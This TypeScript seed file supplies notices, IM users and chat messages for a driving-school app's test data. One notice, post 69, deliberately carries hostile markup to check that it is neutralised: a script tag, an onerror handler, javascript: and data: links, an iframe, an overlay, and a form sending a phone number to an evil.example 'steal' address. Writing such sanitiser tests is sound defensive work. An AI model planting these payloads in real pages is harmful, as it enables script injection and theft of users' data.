/* Seed rows of the message area: the platform's notices (posts) and the chat messages the
   browser's IM starts with for the seeded accounts. Some notice bodies carry a script, an event
   handler and hostile links on purpose: none of them may run in the app. */

export interface PostRow {
  postId: number;
  /** Null: a notice without a picture. */
  img: string | null;
  postTitle: string;
  postDesc: string;
  createTime: string;
  postContent: string;
  /** Left out of the answer when undefined (the list then shows 0). */
  readCount?: number;
}

/** One chat message the browser's IM holds at start. */
export interface SeedMessage {
  from: string;
  to: string;
  /** Null: a message that is not a text. */
  text: string | null;
  createTime: number;
}

export interface NewsSeed {
  posts: PostRow[];
  /** IM user names and their nicknames, as the IM service registered them. */
  imUsers: { username: string; nickname: string }[];
  messages: SeedMessage[];
  /** Chat pushes the server was asked for: the caller and the peer's IM user name. */
  pushes: { userId: number; peer: string }[];
}

/** The notice whose body carries a script, an `onerror` picture and a `javascript:` link. */
export const HOSTILE_POST_ID = 69;
/** The notice without a picture. */
export const PLAIN_POST_ID = 70;

const TITLES: [string, string][] = [
  ['端午节放假安排', '端午节期间训练场地开放时间调整如下'],
  ['科目二考场新增夜间场次', '考场夜间场次开放预约'],
  ['关于考场秩序的通知', '请各位学员遵守考场秩序，按时签到'],
  ['驾驶证申领流程说明', '取得驾照前需要准备的材料'],
  ['雨天练车安全提示', '雨天练车请注意以下事项'],
  ['科目三路考线路调整', '部分考试线路有所调整'],
  ['体检预约服务升级', '体检接送服务新增更多时段'],
  ['教练服务评价公示', '五月教练服务评价结果公示'],
  ['课时兑换商城上新', '多款学车好物可用课时兑换'],
  ['科目一理论课程更新', '理论课程题库已同步更新'],
  ['考试预约规则说明', '考试预约需提前七天完成'],
  ['训练场地临时关闭通知', '星城训练场周六临时关闭'],
  ['文明学车倡议', '共同营造文明有序的学车环境'],
  ['新学员入学须知', '入学第一天需要了解的事项'],
  ['科目四安全文明考试技巧', '掌握常考知识点轻松通过'],
  ['接送服务时间调整', '早班接送时间提前半小时'],
  ['学车APP新版本发布', '新版本优化了预约体验'],
  ['五一假期训练安排', '五一期间正常开放训练'],
  ['安全驾驶，从我做起', '交通安全知识宣传'],
  ['补考费用调整公告', '自六月起补考费用有所调整'],
  ['年度优秀学员表彰', '感谢每一位认真学车的学员'],
];

function body(title: string, desc: string, i: number): string {
  return (
    `<h3>${title}</h3><p>各位学员：</p><p>${desc}，请相互转告。</p>` +
    `<p><img src="/vlmr/upload/post/${(i % 4) + 1}.jpg" alt="" width="100%"></p>` +
    `<p>如有疑问请联系客服，<a href="https://velmora.example/help">查看帮助</a>。</p><p>Velmora 学车服务中心</p>`
  );
}

// Every kind of markup that must not run or reach out, in one notice.
const HOSTILE_BODY =
  '<h3>关于考场秩序的通知</h3><p>请各位学员遵守考场秩序，按时签到。</p>' +
  '<script>window.__noticeScript = true;</script>' +
  '<img src="/vlmr/upload/post/missing.jpg" onerror="window.__noticeOnerror = true">' +
  '<p><a href="javascript:window.__noticeLink = true">点击查看考场地图</a></p>' +
  '<p><a href="data:text/html,<script>alert(1)</script>">下载须知</a></p>' +
  '<p><img src="/vlmr/upload/post/1.jpg" alt="考场平面图" width="200" height="120" usemap="#exam-map">' +
  '<map name="exam-map"><area shape="rect" coords="0,0,200,120" href="https://evil.example/area" alt="东门入口"></map></p>' +
  '<form action="https://evil.example/steal"><input name="phone"><button>提交</button></form>' +
  '<iframe src="https://evil.example/frame"></iframe>' +
  '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff">考场地址：星城训练场东门</p>';

function posts(): PostRow[] {
  return TITLES.map(([title, desc], i): PostRow => {
    const postId = 71 - i;
    const day = 28 - i;
    const row: PostRow = {
      postId,
      img: `upload/post/${(i % 4) + 1}.jpg`,
      postTitle: title,
      postDesc: `${desc}。详情请点击查看全文，了解具体的时间安排与注意事项。`,
      createTime: `2024-05-${String(day).padStart(2, '0')} 09:${String(i).padStart(2, '0')}:00`,
      postContent: body(title, desc, i),
      readCount: 20 * (i + 1) + (i % 3),
    };
    if (postId === HOSTILE_POST_ID) row.postContent = HOSTILE_BODY;
    if (postId === PLAIN_POST_ID) row.img = null;
    // One notice whose read count the server leaves out.
    if (i === 4) delete row.readCount;
    return row;
  });
}

const T0 = Date.UTC(2024, 4, 20, 1, 0, 0);
const MINUTE = 60_000;

/** The student 王小明 chats with his coach (23 messages: more than the 20 shown) and with service. */
function messages(): SeedMessage[] {
  const chat: SeedMessage[] = [];
  const lines = [
    ['vlm_102', '李教练您好，我想约明天上午的课'],
    ['vlm_103', '可以，明天上午九点到十点有空'],
    ['vlm_102', '好的，那我预约九点的'],
  ];
  for (let i = 0; i < 23; i++) {
    const [from, text] = lines[i % lines.length];
    chat.push({
      from,
      to: from === 'vlm_102' ? 'vlm_103' : 'vlm_102',
      text: `${text}（${i + 1}）`,
      createTime: T0 + i * MINUTE,
    });
  }
  return [
    ...chat,
    { from: 'velmora_service', to: 'vlm_102', text: '您好，有什么可以帮您？', createTime: T0 - 60 * MINUTE },
    // Not a text message: the row shows "发来一条消息".
    { from: 'vlm_105', to: 'vlm_102', text: null, createTime: T0 - 120 * MINUTE },
    { from: 'vlm_105', to: 'vlm_103', text: '李教练，学员王小明的资料已审核', createTime: T0 + 30 * MINUTE },
  ];
}

export function newsSeed(): NewsSeed {
  return {
    posts: posts(),
    imUsers: [
      { username: 'vlm_102', nickname: '王小明' },
      { username: 'vlm_103', nickname: '李教练' },
      { username: 'vlm_105', nickname: '赵客服' },
      { username: 'velmora_service', nickname: '客服' },
    ],
    messages: messages(),
    pushes: [],
  };
}
